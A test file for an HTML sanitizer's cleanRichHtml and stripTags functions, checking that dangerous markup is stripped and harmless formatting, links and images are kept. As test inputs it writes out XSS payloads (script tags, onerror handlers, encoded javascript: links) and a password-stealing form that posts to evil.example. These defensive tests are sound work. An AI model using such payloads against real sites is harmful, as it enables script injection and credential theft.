import { cleanRichHtml, loadHtmlCleaner, stripTags } from './html-sanitizer';

beforeAll(() => loadHtmlCleaner());

describe('before the cleaner has loaded', () => {
  // A fresh copy of the module: other suites in this worker may have loaded the shared one.
  const unloaded = async () => {
    vi.resetModules();
    return import('./html-sanitizer');
  };

  it('gives "" for any HTML, never the HTML uncleaned', async () => {
    const cleaner = await unloaded();
    const dirty = '<p>Νέα<img src=x onerror=alert(1)></p>';
    expect(cleaner.cleanRichHtml(dirty)).toBe('');
    expect(cleaner.stripTags(dirty)).toBe('');

    await cleaner.loadHtmlCleaner();
    expect(cleaner.cleanRichHtml(dirty)).toBe('<p>Νέα<img src="x" alt=""></p>');
    expect(cleaner.stripTags(dirty)).toBe('Νέα');
  });
});

describe('cleanRichHtml', () => {
  it.each([
    ['a script', '<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', '<img src="a.png" alt="">'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['an encoded javascript: link', '<a href="JaVaScRiPt&#58;alert(1)">x</a>', '<a>x</a>'],
    ['a frame', '<p>a</p><iframe src="https://evil.example"></iframe>', '<p>a</p>'],
    ['objects and embeds', '<object data="x.swf"></object><embed src="x.swf">b', 'b'],
    ['a script inside svg', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
    [
      'a style sheet that restyles the app',
      '<p>a</p><style>ion-toolbar { --background: red !important; }</style>',
      '<p>a</p>',
    ],
    ['a style sheet inside svg', '<svg><style>* { display: none; }</style></svg>', '<svg></svg>'],
    [
      'a linked style sheet',
      '<p>a</p><link rel="stylesheet" href="https://evil.example/app.css">',
      '<p>a</p>',
    ],
    [
      'a form with a password field, keeping its words',
      '<p>a</p><form action="https://evil.example/steal" method="post"><label>Κωδικός ' +
        '<input type="password" name="password"></label><button type="submit">Είσοδος</button></form>',
      '<p>a</p><label>Κωδικός </label>Είσοδος',
    ],
    [
      'the other controls',
      '<p>a</p><select name="s"><option>1</option></select><textarea name="t"></textarea>' +
        '<button onclick="x()">b</button>',
      '<p>a</p><option>1</option>b',
    ],
  ])('drops %s', (_case, dirty, clean) => {
    expect(cleanRichHtml(dirty)).toBe(clean);
  });

  it.each([
    [
      'a new-window link',
      '<a href="https://example.gr/a" target="_blank">x</a>',
      '<a href="https://example.gr/a" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    [
      'a link that asks for its opener',
      '<a href="http://example.gr" rel="opener" target="_blank">x</a>',
      '<a href="http://example.gr" rel="noopener noreferrer" target="_blank">x</a>',
    ],
    [
      'phone, mail and relative links',
      '<a href="tel:+302101234500">t</a><a href="MAILTO:info@example.gr">m</a><a href="/contact">c</a>',
      '<a href="tel:+302101234500" rel="noopener noreferrer">t</a>' +
        '<a href="MAILTO:info@example.gr" rel="noopener noreferrer">m</a>' +
        '<a href="/contact" rel="noopener noreferrer">c</a>',
    ],
    ['an sms: link', '<a href="sms:+302101234500">x</a>', '<a>x</a>'],
    ['a callto: link', '<a href=" callto:123">x</a>', '<a>x</a>'],
    ['an xmpp: link split by a tab', '<a href="xm&#9;pp:a@example.gr">x</a>', '<a>x</a>'],
    [
      'an image-map area',
      '<map name="m"><area href="cid:x" alt="a"></map>',
      '<map name="m"><area alt="a"></map>',
    ],
  ])('links: %s', (_case, dirty, clean) => {
    expect(cleanRichHtml(dirty)).toBe(clean);
  });

  it('keeps an inline fixed position: the rich-html box confines it', () => {
    const overlay = '<div style="position: fixed; inset: 0; z-index: 99999;">Είσοδος</div>';
    expect(cleanRichHtml(overlay)).toBe(overlay);
  });

  it('keeps formatting, lists, links, images and inline styles', () => {
    const benign =
      '<p style="color: red; text-align: center;"><b>Bold</b> and <em>emphasis</em><br></p>' +
      '<ul><li>One</li><li><strong>Two</strong></li></ul>' +
      '<a href="https://example.gr/page" target="_blank">link</a>' +
      '<img src="https://example.gr/a.png" alt="A" width="100">' +
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">';
    expect(cleanRichHtml(benign)).toBe(
      benign.replace('target="_blank">', 'target="_blank" rel="noopener noreferrer">'),
    );
  });

  it.each([
    [
      'marks an image without a text as decorative',
      '<img src="a.png">',
      '<img src="a.png" alt="">',
    ],
    [
      'keeps the text an image has',
      '<img src="a.png" alt="Χάρτης">',
      '<img src="a.png" alt="Χάρτης">',
    ],
    ['keeps an empty text as it is', '<img src="a.png" alt="">', '<img src="a.png" alt="">'],
    [
      'reaches images inside links and tables',
      '<a href="https://example.gr"><img src="a.png"></a><table><tbody><tr><td><img src="b.png"></td></tr></tbody></table>',
      '<a href="https://example.gr" rel="noopener noreferrer"><img src="a.png" alt=""></a>' +
        '<table><tbody><tr><td><img src="b.png" alt=""></td></tr></tbody></table>',
    ],
  ])('%s', (_case, dirty, clean) => {
    expect(cleanRichHtml(dirty)).toBe(clean);
  });

  it('gives "" for no HTML', () => {
    expect(cleanRichHtml(null)).toBe('');
    expect(cleanRichHtml(undefined)).toBe('');
  });
});

describe('stripTags', () => {
  it.each([
    ['keeps the text of elements', '<p>Νέα <b>ανακοίνωση</b></p>', 'Νέα ανακοίνωση'],
    ['drops scripts with their content', 'a<script>alert(1)</script>b', 'ab'],
    ['drops a hostile image', '<img src=x onerror=alert(1)>c', 'c'],
    ['keeps entities escaped', '<p>Tom &amp; Jerry &lt;3</p>', 'Tom &amp; Jerry &lt;3'],
    [
      'keeps a space where paragraphs and lines meet',
      '<p>έως 15:00.</p><p>Νερό<br/>αύριο</p>',
      'έως 15:00. Νερό αύριο',
    ],
  ])('%s', (_case, dirty, text) => {
    expect(stripTags(dirty)).toBe(text);
  });
});
